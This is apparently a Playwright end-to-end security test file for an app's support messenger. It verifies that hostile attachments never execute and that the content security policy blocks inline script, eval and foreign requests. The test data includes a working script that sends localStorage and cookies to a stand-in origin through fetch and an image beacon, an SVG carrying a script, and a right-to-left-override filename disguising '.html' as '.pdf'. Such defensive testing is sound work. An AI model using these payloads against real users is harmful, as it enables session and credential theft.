import { createServer, type Server } from 'node:http';
import { type AddressInfo } from 'node:net';
import { type APIRequestContext, type Download } from '@playwright/test';

import { expectAccessible } from './fixtures/a11y';
import { expect, test, type Page } from './fixtures/policy';

import { ACCOUNTS, Sim } from './pages/sim';
import { SupportScreen } from './pages/SupportScreen';
import { signIn } from './pages/signIn';

const SIM = `http://127.0.0.1:${process.env.E2E_SIM_PORT ?? 8797}`;

/** Another origin that records every request reaching it; it answers CORS, so a stolen value would arrive. */
class OtherOrigin {
  readonly hits: string[] = [];
  private server: Server | undefined;
  origin = '';

  async start(): Promise<void> {
    // The request is recorded before the reply goes out, so a test that looks at hits after a page
    // got its answer already sees it there.
    this.server = createServer((request, response) => {
      this.hits.push(`${request.method ?? ''} ${request.url ?? ''}`);
      response.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/plain' }).end('ok');
    });
    // Port 0 lets the system pick a free port, so the address can be read only once listening has
    // begun. Until then origin is an empty string.
    await new Promise<void>((resolve) => this.server?.listen(0, '127.0.0.1', resolve));
    this.origin = `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
  }

  async stop(): Promise<void> {
    // Resolves at once when start was never called; otherwise it waits for the server's close
    // callback, so the port is released before the next test.
    await new Promise<void>((resolve) => (this.server ? this.server.close(() => resolve()) : resolve()));
  }
}

/** A page whose script marks the app's storage and sends what it finds to the other origin. */
function stealingPage(other: string): string {
  // Only the other origin's address is filled in here; the rest is text that does nothing unless a
  // browser opens it as a page. The storage mark is set first, so it would remain even if both
  // requests were refused.
  return `<!doctype html><html><body><script>
localStorage.setItem('hostile-ran', '1');
if (window.opener) window.opener.postMessage('hostile-ran', '*');
const loot = encodeURIComponent(JSON.stringify({ storage: { ...localStorage }, cookie: document.cookie, at: location.href }));
fetch('${other}/steal?loot=' + loot, { mode: 'no-cors' });
new Image().src = '${other}/beacon?loot=' + loot;
</script></body></html>`;
}

function stealingSvg(other: string): string {
  return `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>localStorage.setItem('hostile-ran', '1'); fetch('${other}/svg', { mode: 'no-cors' });</script><rect width="10" height="10"/></svg>`;
}

// A 1x1 PNG.
const PNG_BASE64 = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

/**
 * Puts one file from the staff into the plain account's support conversations and returns the
 * title that the test later uses to find that conversation.
 */
async function plant(request: APIRequestContext, attachment: { fileName: string; mimetype: string; base64: string }): Promise<string> {
  const response = await request.post(`${SIM}/api/v2/__sim/hostile-attachment`, { data: { mobile: ACCOUNTS.plain, ...attachment } });
  expect(response.ok()).toBe(true);
  return ((await response.json()) as { title: string }).title;
}

/**
 * The chunks are joined before decoding, because a character of several bytes may be split between
 * two of them.
 */
async function savedText(download: Download): Promise<string> {
  const stream = await download.createReadStream();
  const chunks: Buffer[] = [];
  for await (const chunk of stream) chunks.push(chunk as Buffer);
  return Buffer.concat(chunks).toString('utf8');
}

/**
 * Null means that the key was never set in the origin of the page asked, which is what the tests
 * expect.
 */
async function hostileRan(page: Page): Promise<string | null> {
  return page.evaluate(() => localStorage.getItem('hostile-ran'));
}

let sim: Sim;
let other: OtherOrigin;

test.beforeEach(async ({ request }) => {
  sim = new Sim(request);
  await sim.reset();
  other = new OtherOrigin();
  await other.start();
});

test.afterEach(async () => {
  await other.stop();
});

test('an HTML attachment never runs: it is only saved, under a name without its direction override', async ({ page, context, request }) => {
  const html = stealingPage(other.origin);
  // Served as a page, named so that it reads as a PDF.
  const title = await plant(request, { fileName: 'invoice\u202Efdp.html', mimetype: 'text/html', base64: Buffer.from(html).toString('base64') });
  await signIn(page);
  const messenger = await (await new SupportScreen(page).open()).openConversation(title);
  await expectAccessible(page, 'a conversation with a file from the staff');
  const opened: Page[] = [];
  // Listening starts before the first click and keeps each page that opens, so one that closed
  // itself again would still be noticed. The count of context.pages() further down sees only those
  // still open.
  context.on('page', (p) => opened.push(p));

  // The wait is started together with the click; begun afterwards it could miss a quick download.
  const [downloaded] = await Promise.all([page.waitForEvent('download'), messenger.attachmentButton().click()]);
  // U+202E makes the text after it read backwards, so the planted name displays as
  // "invoicelmth.pdf". With the character removed, the real .html ending is visible again.
  expect(downloaded.suggestedFilename()).toBe('invoicefdp.html');
  expect(await savedText(downloaded)).toBe(html);
  // The label changes once the file has been fetched, so waiting for it makes sure that the next
  // click means "open" and not a second fetch.
  await expect(messenger.attachmentButton()).toHaveAttribute('aria-label', 'باز کردن فایل');

  // Opening it hands the same bytes to the downloads again instead of showing a page.
  const [again] = await Promise.all([page.waitForEvent('download'), messenger.attachmentButton().click()]);
  expect(again.suggestedFilename()).toBe('invoicefdp.html');
  expect(await savedText(again)).toBe(html);

  expect(opened).toEqual([]);
  expect(context.pages()).toHaveLength(1);
  await expect(page.getByTestId('picture-viewer')).toHaveCount(0);
  expect(await hostileRan(page)).toBeNull();
  expect(other.hits).toEqual([]);
});

test('a picture is shown by its bytes through an <img>, whatever the header and name say; an SVG with a script is only saved', async ({
  page,
  context,
  request,
}) => {
  const pictureTitle = await plant(request, { fileName: 'scan.html', mimetype: 'text/html', base64: PNG_BASE64 });
  const svgTitle = await plant(request, { fileName: 'logo.png', mimetype: 'image/svg+xml', base64: Buffer.from(stealingSvg(other.origin)).toString('base64') });
  await signIn(page);
  const support = await new SupportScreen(page).open();

  const picture = await support.openConversation(pictureTitle);
  await Promise.all([page.waitForEvent('download'), picture.attachmentButton().click()]);
  await expect(picture.attachmentButton()).toHaveAttribute('aria-label', 'باز کردن فایل');
  await picture.attachmentButton().click();
  const viewer = page.getByTestId('picture-viewer');
  await expect(viewer.locator('img')).toBeVisible();
  expect(await viewer.locator('img').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1);
  await expectAccessible(page, 'the picture viewer');
  await viewer.click();
  await expect(viewer).toHaveCount(0);

  await page.goBack();
  await expect(support.root).toBeVisible();
  const svg = await support.openConversation(svgTitle);
  await Promise.all([page.waitForEvent('download'), svg.attachmentButton().click()]);
  await expect(svg.attachmentButton()).toHaveAttribute('aria-label', 'باز کردن فایل');
  const [again] = await Promise.all([page.waitForEvent('download'), svg.attachmentButton().click()]);
  expect(again.suggestedFilename()).toBe('logo.png');
  await expect(viewer).toHaveCount(0);
  expect(context.pages()).toHaveLength(1);
  expect(await hostileRan(page)).toBeNull();
  expect(other.hits).toEqual([]);
});

test('the built app runs under its content security policy, which refuses inline script, eval and foreign requests', async ({ page, policyWatch }) => {
  await signIn(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");
  // Nothing may have been refused during normal use, so the refusals counted at the end come from
  // the probes below.
  expect(await policyWatch.take()).toEqual([]);

  const outcome = await page.evaluate(async (foreign) => {
    // Has to be called before the act it waits for, since a violation event is not repeated.
    // Events for other directives are passed over and the listener stays until its own arrives.
    const refusal = (directive: string) =>
      new Promise<void>((resolve) =>
        document.addEventListener('securitypolicyviolation', function seen(event) {
          if (event.effectiveDirective !== directive) return;
          document.removeEventListener('securitypolicyviolation', seen);
          resolve();
        }),
      );
    const state = window as Window & { __inlineRan?: boolean; __evalRan?: boolean };
    const inlineRefused = refusal('script-src-elem');
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.head.append(script);
    await inlineRefused;
    // A timer given a text compiles it in the page's own turn, where the policy forbids eval.
    const evalRefused = refusal('script-src');
    (window.setTimeout as unknown as (code: string, ms: number) => number)('window.__evalRan = true', 0);
    await evalRefused;
    let fetchRefused = false;
    try {
      // The other origin would answer with open CORS headers, so a rejection here comes from the
      // page's policy and not from the server.
      await fetch(`${foreign}/probe`);
    } catch {
      fetchRefused = true;
    }
    return { inline: state.__inlineRan ?? false, eval: state.__evalRan ?? false, fetchRefused };
  }, other.origin);
  expect(outcome).toEqual({ inline: false, eval: false, fetchRefused: true });
  expect(other.hits).toEqual([]);
  // Sorted because the order of arrival does not matter; the exact list still demands one refusal
  // for each of the three probes.
  const refused = (await policyWatch.take()).filter((v) => v.directive !== 'console').map((v) => v.directive);
  expect(refused.sort()).toEqual(['connect-src', 'script-src', 'script-src-elem']);
});

test('the server forbids framing the app', async ({ request }) => {
  const response = await request.get('/');
  // Browsers ignore frame-ancestors in a meta tag, so this one rule has to travel in the response
  // header.
  expect(response.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
});
